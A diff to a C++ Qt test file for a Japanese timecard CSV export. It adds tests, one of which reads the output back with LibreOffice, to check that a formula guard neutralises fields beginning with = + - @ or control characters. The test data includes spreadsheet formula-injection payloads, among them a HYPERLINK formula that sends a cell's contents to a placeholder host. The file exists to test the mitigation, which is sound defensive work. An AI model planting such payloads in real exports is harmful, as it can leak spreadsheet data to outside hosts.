@@ -8,8 +8,11 @@
 #include <QDir>
 #include <QElapsedTimer>
 #include <QFile>
+#include <QProcess>
+#include <QStandardPaths>
 #include <QStringEncoder>
 #include <QTemporaryDir>
+#include <QXmlStreamReader>
 #include <QtTest>
 
 #include <memory>
@@ -100,6 +103,81 @@ QDateTime at(int y, int m, int d, int h, int min)
     return DateTimes::make(QDate(y, m, d), QTime(h, min));
 }
 
+// Remarks that a spreadsheet runs as formulas when they reach it unguarded, and two that it
+// never does. The employee of these cards is "-05" "@伊藤 次郎": a code and a name can
+// carry a formula too.
+const QString HyperlinkRemark = QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&B2,\"詳細\")");
+const QStringList FormulaRemarks = {
+    QStringLiteral("=1+1"),   HyperlinkRemark,           QStringLiteral("+1+1"),
+    QStringLiteral("-1+1"),   QStringLiteral("@SUM(1)"), QStringLiteral("\t=1+1"),
+    QStringLiteral("\r=1+1"), QStringLiteral("a=1+1"),   QStringLiteral("'=1+1")};
+
+// One cell of a sheet LibreOffice read: whether it holds a formula, its type and its text.
+struct SheetCell
+{
+    bool formula = false;
+    QString type;
+    QString text;
+};
+
+// Lets LibreOffice open the card text file as payroll does (Windows-31J, comma, quote, and
+// formulas evaluated as Calc does when a user ticks the import's "evaluate formulas") and
+// returns its cells, read from the flat spreadsheet it saves.
+std::optional<QList<QList<SheetCell>>> readBackWithLibreOffice(const QString &soffice, const QString &file,
+                                                               QString *why)
+{
+    QTemporaryDir work;
+    const QString source = work.filePath(QStringLiteral("cards.csv"));
+    if (!QFile::copy(file, source))
+        return std::nullopt;
+    QProcess process;
+    // Token 3 is the encoding (64: Shift-JIS), token 13 evaluates formulas.
+    process.start(soffice,
+                  {QStringLiteral("-env:UserInstallation=file://") + work.filePath(QStringLiteral("profile")),
+                   QStringLiteral("--headless"),
+                   QStringLiteral("--infilter=CSV:44,34,64,1,,1041,false,false,false,false,false,-1,true"),
+                   QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("--outdir"),
+                   work.path(), source});
+    if (!process.waitForFinished(180000)) {
+        *why = QStringLiteral("soffice did not finish");
+        return std::nullopt;
+    }
+    QFile sheet(work.filePath(QStringLiteral("cards.fods")));
+    if (!sheet.open(QIODevice::ReadOnly)) {
+        *why = QString::fromUtf8(process.readAllStandardError());
+        return std::nullopt;
+    }
+    QList<QList<SheetCell>> rows;
+    QXmlStreamReader xml(&sheet);
+    while (!xml.atEnd()) {
+        xml.readNext();
+        if (!xml.isStartElement())
+            continue;
+        if (xml.name() == QLatin1String("table-row")) {
+            rows.append(QList<SheetCell>());
+        } else if (xml.name() == QLatin1String("table-cell") && !rows.isEmpty()) {
+            SheetCell cell;
+            cell.formula = xml.attributes().hasAttribute(QStringLiteral("table:formula"));
+            cell.type = xml.attributes().value(QStringLiteral("office:value-type")).toString();
+            const int repeat =
+                qMax(1, xml.attributes().value(QStringLiteral("table:number-columns-repeated")).toInt());
+            QString text;
+            int paragraph = 0;
+            while (!(xml.isEndElement() && xml.name() == QLatin1String("table-cell")) && !xml.atEnd()) {
+                xml.readNext();
+                if (xml.isStartElement() && xml.name() == QLatin1String("p") && paragraph++ > 0)
+                    text += QLatin1Char('\n');
+                else if (xml.isCharacters() && paragraph > 0 && !xml.isWhitespace())
+                    text += xml.text();
+            }
+            cell.text = text;
+            for (int i = 0; i < repeat && i < 16; ++i)
+                rows.last().append(cell);
+        }
+    }
+    return rows;
+}
+
 } // namespace
 
 class tst_CardTextExport : public QObject
@@ -149,6 +227,11 @@ private slots:
         db.addCard(4, QDate(2020, 7, 1), at(2020, 7, 1, 9, 0), at(2020, 7, 1, 12, 20), 0.1667);
         db.addCard(4, QDate(2020, 7, 20), at(2020, 7, 20, 13, 0), at(2020, 7, 20, 17, 0), std::nullopt,
                    QStringLiteral("午後のみ"));
+        // Cards whose texts a spreadsheet would run, alone in March 2021.
+        db.addEmployee(5, QStringLiteral("-05"), QStringLiteral("@伊藤 次郎"));
+        for (int i = 0; i < FormulaRemarks.size(); ++i)
+            db.addCard(5, QDate(2021, 3, 1 + i), at(2021, 3, 1 + i, 9, 0), at(2021, 3, 1 + i, 18, 0), 1.0,
+                       FormulaRemarks.at(i));
         // A card whose employee row is missing.
         db.addCard(99, QDate(2020, 7, 15), at(2020, 7, 15, 10, 0), at(2020, 7, 15, 11, 0));
         m_modules = db.open();
@@ -235,6 +318,82 @@ private slots:
 
         QCOMPARE(CardTextExport::write(*m_modules, request, file), Outcome::Written);
         QCOMPARE(readAll(file), windows31j(expected));
+    }
+
+    void formulaGuard_data()
+    {
+        QTest::addColumn<bool>("guard");
+        QTest::addColumn<QString>("expected");
+        const QString weekdays = QStringLiteral("月火水木金土日月火");
+        const auto line = [&](int i, const QString &code, const QString &name, const QString &remark) {
+            return QStringLiteral(
+                       "\"%1\",\"%2\",\"2021/03/%3\",\"%4\",\"9:00\",\"18:00\",\"1:00\",\"8:00\",\"%5\"\r\n")
+                .arg(code, name)
+                .arg(i + 1, 2, 10, QLatin1Char('0'))
+                .arg(weekdays.at(i))
+                .arg(QString(remark).replace(QStringLiteral("\""), QStringLiteral("\"\"")));
+        };
+        QString guarded = Header;
+        QString plain = Header;
+        for (int i = 0; i < FormulaRemarks.size(); ++i) {
+            const QString &remark = FormulaRemarks.at(i);
+            // A remark that does not begin with = + - @ TAB or CR is written as it is.
+            const bool formula = i < 7;
+            guarded += line(i, QStringLiteral("'-05"), QStringLiteral("'@伊藤 次郎"),
+                            formula ? QLatin1Char('\'') + remark : remark);
+            plain += line(i, QStringLiteral("-05"), QStringLiteral("@伊藤 次郎"), remark);
+        }
+        QTest::newRow("guarded: a leading ' before = + - @ TAB CR") << true << guarded;
+        QTest::newRow("--no-formula-guard: unchanged") << false << plain;
+    }
+
+    void formulaGuard()
+    {
+        QFETCH(bool, guard);
+        QFETCH(QString, expected);
+        setCompany(QStringLiteral("末日"), 60);
+        CardTextExport::Request request{Scope::AllEmployees, QString(), 2021, 3};
+        request.formulaGuard = guard ? CsvLine::FormulaGuard::On : CsvLine::FormulaGuard::Off;
+        const QString file = path(QStringLiteral("formulas.txt"));
+        QCOMPARE(CardTextExport::write(*m_modules, request, file), Outcome::Written);
+        QCOMPARE(readAll(file), windows31j(expected));
+    }
+
+    void libreOfficeKeepsGuardedFieldsAsText()
+    {
+        const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+        if (soffice.isEmpty())
+            QSKIP("soffice is not installed (libreoffice-calc-nogui)");
+        setCompany(QStringLiteral("末日"), 60);
+        const QString file = path(QStringLiteral("formulas.txt"));
+        QString why;
+
+        // Unguarded, the reader runs the remarks: the check below would see it.
+        CardTextExport::Request request{Scope::AllEmployees, QString(), 2021, 3};
+        request.formulaGuard = CsvLine::FormulaGuard::Off;
+        QCOMPARE(CardTextExport::write(*m_modules, request, file), Outcome::Written);
+        const auto plain = readBackWithLibreOffice(soffice, file, &why);
+        QVERIFY2(plain && plain->size() > FormulaRemarks.size(), qPrintable(why));
+        QVERIFY(plain->at(1).at(8).formula);
+        QCOMPARE(plain->at(1).at(8).text, QStringLiteral("2"));
+        QVERIFY(plain->at(2).at(8).formula);
+
+        request.formulaGuard = CsvLine::FormulaGuard::On;
+        QCOMPARE(CardTextExport::write(*m_modules, request, file), Outcome::Written);
+        const auto rows = readBackWithLibreOffice(soffice, file, &why);
+        QVERIFY2(rows && rows->size() > FormulaRemarks.size(), qPrintable(why));
+        for (int i = 0; i < FormulaRemarks.size(); ++i) {
+            const QList<SheetCell> &cells = rows->at(1 + i);
+            QVERIFY(cells.size() >= 9);
+            for (int column : {0, 1, 8}) {
+                QVERIFY2(!cells.at(column).formula, qPrintable(cells.at(column).text));
+                QCOMPARE(cells.at(column).type, QStringLiteral("string"));
+            }
+            QCOMPARE(cells.at(1).text, QStringLiteral("'@伊藤 次郎"));
+            // The text is all there, only behind the ' (TAB and CR may be read as spacing).
+            QVERIFY2(cells.at(8).text.contains(FormulaRemarks.at(i).trimmed()), qPrintable(cells.at(8).text));
+        }
+        QCOMPARE(rows->at(2).at(8).text, QLatin1Char('\'') + HyperlinkRemark);
     }
 
     void statementTakesItsValuesAsParameters()
